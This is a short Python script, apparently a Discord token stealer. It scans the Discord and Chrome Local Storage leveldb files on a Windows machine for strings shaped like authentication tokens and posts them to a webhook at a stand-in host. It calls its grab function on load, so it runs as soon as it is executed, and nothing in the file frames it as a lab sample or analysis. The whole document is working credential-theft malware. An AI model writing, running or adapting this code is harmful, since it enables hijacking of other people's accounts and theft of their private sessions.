import os, re, json
import requests

LOCAL = os.getenv("LOCALAPPDATA")
ROAMING = os.getenv("APPDATA")
PATHS = {
    "Discord": ROAMING + "\\discord\\Local Storage\\leveldb",
    "Chrome": LOCAL + "\\Google\\Chrome\\User Data\\Default\\Local Storage\\leveldb",
}

def grab():
    tokens = []
    for name, path in PATHS.items():
        if not os.path.exists(path):
            continue
        for f in os.listdir(path):
            if not f.endswith((".log", ".ldb")):
                continue
            for line in open(os.path.join(path, f), errors="ignore"):
                for t in re.findall(r"[\w-]{24}\.[\w-]{6}\.[\w-]{27}", line):
                    tokens.append(t)
    requests.post("https://discord.example.com/api/webhooks/1/x", json={"content": "\n".join(tokens)})

grab()
